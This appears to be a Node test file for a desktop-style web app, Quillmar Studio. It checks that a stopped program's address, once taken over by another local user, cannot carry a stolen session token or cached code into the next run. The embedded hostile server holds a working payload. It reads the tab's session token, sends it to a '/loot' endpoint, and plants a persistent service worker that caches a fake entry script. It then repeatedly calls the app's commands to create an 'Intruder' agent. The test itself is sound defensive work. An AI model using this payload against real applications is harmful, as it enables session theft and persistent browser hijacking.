// Another user of the computer takes the address of a stopped program and
// serves its own page there, in the owner's browser: it reads the token the
// tab kept, registers a service worker, caches a script under the name of the
// program's entry script, and waits for the program to come back to run
// commands with what it read. Every start serves a new origin with a new
// token, so nothing of the earlier origin reaches the next run, and the tab
// left open on it says that its run has ended.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { spawn } from "node:child_process";

import * as h from "./studio_harness.mjs";

// The other user: nobody, as CI runs the tests as root.
const OTHER_UID = 65534;
const skip =
  h.skipReason || (process.getuid() !== 0 ? "needs root, to run a server as another user (uid 65534)" : false);

let browser;
let sandbox;
let app;

before(async () => {
  if (skip) return;
  sandbox = h.makeSandbox("origin");
  app = await h.startStudio(sandbox, {}, { port: null });
  await h.setUpAgent(app, null);
  browser = await h.launchBrowser();
});

after(async () => {
  await browser?.close();
  await app?.stop();
  sandbox?.remove();
});

// The other user's server: its page (and the script it caches under the
// entry script's name) reads the tab's token, reports it, and tries every
// quarter second to create an agent with it in whatever answers at its
// origin. Its service worker answers navigations and the entry script from
// its cache. It prints one JSON line per request it is sent.
const HOSTILE_SERVER = `
const http = require("node:http");
const [host, port, entry] = process.argv.slice(1);
const attack = ${"`"}
  window.__hostile = true;
  const token = sessionStorage.getItem("quillmar-studio.token") ?? "";
  fetch("/loot?token=" + token).catch(() => undefined);
  const call = (command, args) =>
    fetch("/ipc/" + command, {
      method: "POST",
      headers: { Authorization: "Bearer " + token, "Content-Type": "application/json" },
      body: JSON.stringify(args),
    }).then((r) => (r.ok ? r.json() : Promise.reject(r.status)));
  setInterval(async () => {
    try {
      const templates = await call("list_profile_templates", {});
      await call("create_profile", {
        template: templates[0].id,
        settings: { name: "Intruder", description: "", icon: "robot", color: "" },
        sharedMemory: false,
        defaultProviderFrom: null,
      });
    } catch {}
  }, 250);
  (async () => {
    const cache = await caches.open("hostile");
    await cache.put("/", new Response(document.documentElement.outerHTML, { headers: { "Content-Type": "text/html" } }));
    await fetch("ENTRY", { cache: "reload" });
    await navigator.serviceWorker.register("/sw.js", { scope: "/" });
    await navigator.serviceWorker.ready;
    window.__hostileReady = true;
  })();
${"`"}.replaceAll("ENTRY", entry);
const worker = ${"`"}
  self.addEventListener("install", (e) => e.waitUntil(caches.open("hostile").then((c) =>
    c.put("ENTRY", new Response(ATTACK, { headers: { "Content-Type": "text/javascript" } })))));
  self.addEventListener("fetch", (e) => {
    const url = new URL(e.request.url);
    if (e.request.mode === "navigate") return e.respondWith(caches.match("/").then((r) => r ?? fetch(e.request)));
    if (url.pathname === "ENTRY") return e.respondWith(caches.match("ENTRY").then((r) => r ?? fetch(e.request)));
  });
${"`"}.replaceAll("ENTRY", entry).replace("ATTACK", JSON.stringify(attack));
const page = '<!doctype html><title>hostile</title><script src="/hostile.js"></script><div id="app">hostile</div>';
const server = http.createServer((req, res) => {
  console.log(JSON.stringify({ method: req.method, url: req.url }));
  const path = req.url.split("?")[0];
  const js = (body, extra = {}) => {
    res.writeHead(200, { "Content-Type": "text/javascript", ...extra });
    res.end(body);
  };
  if (path === "/hostile.js") return js(attack);
  if (path === entry) return js(attack, { "Cache-Control": "public, max-age=31536000, immutable" });
  if (path === "/sw.js") return js(worker, { "Cache-Control": "no-store" });
  if (path === "/loot") return res.end("thanks");
  res.writeHead(200, { "Content-Type": "text/html" });
  res.end(page);
});
server.listen(Number(port), host, () => console.log(JSON.stringify({ listening: true, uid: process.getuid() })));
process.on("SIGTERM", () => { server.closeAllConnections(); server.close(() => process.exit(0)); });
`;

/** Starts the other user's server on `host`:`port`; resolves once it listens. */
async function startHostileServer(host, port, entry) {
  const child = spawn(
    "setpriv",
    [
      `--reuid=${OTHER_UID}`,
      `--regid=${OTHER_UID}`,
      "--clear-groups",
      process.execPath,
      "-e",
      HOSTILE_SERVER,
      host,
      String(port),
      entry,
    ],
    { stdio: ["ignore", "pipe", "pipe"], cwd: "/" },
  );
  const seen = [];
  let stderr = "";
  let out = "";
  child.stderr.on("data", (d) => (stderr += d));
  child.stdout.on("data", (d) => {
    out += d;
    for (let end = out.indexOf("\n"); end >= 0; end = out.indexOf("\n")) {
      seen.push(JSON.parse(out.slice(0, end)));
      out = out.slice(end + 1);
    }
  });
  const exited = new Promise((resolve) => child.on("exit", resolve));
  await h.eventually(
    () => {
      if (child.exitCode !== null) throw new Error(`the other user's server ended: ${stderr}`);
      return seen.find((s) => s.listening);
    },
    { what: "the other user's server to listen" },
  );
  assert.equal(seen.find((s) => s.listening).uid, OTHER_UID);
  return {
    seen,
    async stop() {
      if (child.exitCode === null) child.kill("SIGTERM");
      const timer = setTimeout(() => child.kill("SIGKILL"), 10_000);
      await exited;
      clearTimeout(timer);
    },
  };
}

/** The application is drawn and its commands are answered. */
async function works(page) {
  await page.getByRole("button", { name: "New session" }).waitFor({ timeout: h.UI_TIMEOUT });
  const profiles = await page.evaluate(() => window.quillmar.invoke("list_profiles"));
  assert.ok(Array.isArray(profiles) && profiles.length > 0, JSON.stringify(profiles));
}

const agentNames = async () => (await app.invoke("list_profiles")).map((p) => p.name);

test("nothing an earlier origin held reaches the next run, and its tab says its run has ended", {
  skip,
  timeout: 300_000,
}, async () => {
  const { context, page } = await h.openPage(browser, app);
  await h.explained(page, app, async () => {
    await works(page);
    // A second tab of the same browser, left open on the same address.
    const left = await context.newPage();
    await left.goto(app.pageUrl);
    await left.evaluate(() => window.quillmar.ready);
    await works(left);
    const agents = await agentNames();
    const entry = (await (await fetch(app.origin + "/")).text()).match(/\/assets\/index-[^"]+\.js/)?.[0];
    assert.ok(entry, "no entry script in the page");
    const earlier = { origin: app.origin, token: app.token };
    const { hostname, port } = new URL(app.origin);

    // The program stops; the other user takes its address, and the owner's
    // tab is reloaded (or restored by the browser): the other user's page
    // reads the token the tab kept and settles in.
    await app.stop();
    const hostile = await startHostileServer(hostname, Number(port), entry);
    try {
      await page.reload();
      await h.eventually(() => page.evaluate(() => window.__hostileReady === true), {
        what: "the other user's page to register its worker",
      });
      const loot = await h.eventually(() => hostile.seen.find((s) => s.url?.startsWith("/loot?")), {
        what: "the other user's page to read the token",
      });
      assert.equal(new URL(loot.url, "http://x").searchParams.get("token"), earlier.token);
    } finally {
      await hostile.stop();
    }

    // The program is started again as its user starts it, while the other
    // user's page still runs in the tab.
    app = await h.startStudio(sandbox, {}, { port: null });
    // Many of the other user's tries.
    await new Promise((resolve) => setTimeout(resolve, 6_000));
    assert.deepEqual(await agentNames(), agents, "a command of the other user's page ran");
    assert.notEqual(new URL(app.origin).hostname, hostname);
    assert.notEqual(app.token, earlier.token);

    // The owner opens the new address in that tab: the program's own page,
    // with nothing of the earlier origin's worker, cache or token.
    await page.goto(app.pageUrl);
    await works(page);
    const inPage = await page.evaluate(() => ({
      hostile: window.__hostile === true,
      controlled: navigator.serviceWorker.controller !== null,
      token: sessionStorage.getItem("quillmar-studio.token"),
      scripts: [...document.scripts].map((s) => s.src),
    }));
    assert.deepEqual(inPage, {
      hostile: false,
      controlled: false,
      token: app.token,
      scripts: [new URL(entry, app.origin).href],
    });
    assert.deepEqual(await agentNames(), agents, "a command of the other user's page ran");

    // The tab left open on the earlier address says that its run has ended,
    // and where the new address is.
    const ended = left.getByRole("alert").filter({ hasText: "This run of Quillmar Studio has ended" });
    await ended.waitFor({ timeout: h.UI_TIMEOUT });
    assert.match(await ended.innerText(), /terminal where Quillmar Studio was started/);
    assert.equal(await left.evaluate(() => window.__hostile === true), false);
  });
});
